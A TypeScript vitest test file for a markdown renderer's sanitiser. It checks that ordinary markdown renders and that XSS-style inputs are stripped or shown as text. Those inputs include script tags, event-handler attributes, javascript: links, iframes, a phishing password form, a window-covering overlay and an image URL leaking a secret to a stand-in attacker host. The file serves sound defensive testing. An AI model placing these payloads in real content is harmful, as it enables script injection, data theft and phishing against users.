import { describe, expect, it } from 'vitest';
import { renderMarkdown } from './markdown';

describe('renderMarkdown', () => {
	it('renders ordinary markdown', () => {
		const html = renderMarkdown('# Report\n\n**Risk** is `low`\n\n- one\n- two');
		expect(html).toContain('<h1>Report</h1>');
		expect(html).toContain('<strong>Risk</strong>');
		expect(html).toContain('<code>low</code>');
		expect(html).toContain('<li>one</li>');
	});

	it.each([
		['a script element', 'hi <script>alert(1)</script>', /<script|alert\(1\)/i],
		['an event handler attribute', '<img src="x.png" onerror="alert(1)">', /onerror/i],
		['an event handler on a link', '<a href="https://x.io" onclick="steal()">x</a>', /onclick|steal/i],
		['a javascript: link', '[click](javascript:alert(1))', /javascript:/i],
		['an iframe', '<iframe src="https://evil.example"></iframe>', /<iframe/i],
		['an svg onload', '<svg onload="alert(1)"><circle r="1"/></svg>', /onload/i],
		['an image that would call out', '![x](https://evil.example/leak?d=SECRET)', /<img|evil\.example/i],
		['a form asking for a password', '<form action="https://evil.example"><input type="password"></form>', /<form|<input/i],
		['a style that covers the window', '<div style="position:fixed;inset:0">Sign in</div>', /style=|position:fixed/i]
	])('strips %s', (_name, input, forbidden) => {
		expect(renderMarkdown(input)).not.toMatch(forbidden);
	});

	it('keeps the harmless parts next to what it strips', () => {
		const html = renderMarkdown('<div style="color:red" onclick="x()">kept <b>text</b></div>');
		expect(html).toContain('<div>kept <b>text</b></div>');
	});

	describe('with markup shown as text', () => {
		const render = (text: string) => renderMarkdown(text, { markupAsText: true });

		// What a reader sees: the text of the rendered HTML, and the elements in it.
		const shown = (html: string) => new DOMParser().parseFromString(html, 'text/html').body;

		it.each([
			['a block element with a handler', '<img src=x onerror="alert(1)">'],
			['inline markup in a sentence', 'a <b onclick="x()">b</b> c'],
			['an image that would call out', '![x](https://evil.example/leak?d=1)']
		])('shows %s as its source', (_name, input) => {
			const body = shown(render(input));
			expect(body.textContent?.trim()).toBe(input);
			expect(body.querySelectorAll('img, b, [onerror], [onclick]')).toHaveLength(0);
		});

		it('still formats the markdown around it and drops unsafe links', () => {
			const html = render('**Risk** <i>x</i>\n\n- one\n\n[a](javascript:alert(1)) [b](https://example.com/)');
			expect(html).toContain('<strong>Risk</strong> &lt;i&gt;x&lt;/i&gt;');
			expect(html).toContain('<li>one</li>');
			expect(html).not.toMatch(/javascript:/i);
			expect(html).toContain('<a href="https://example.com/">b</a>');
		});
	});
});
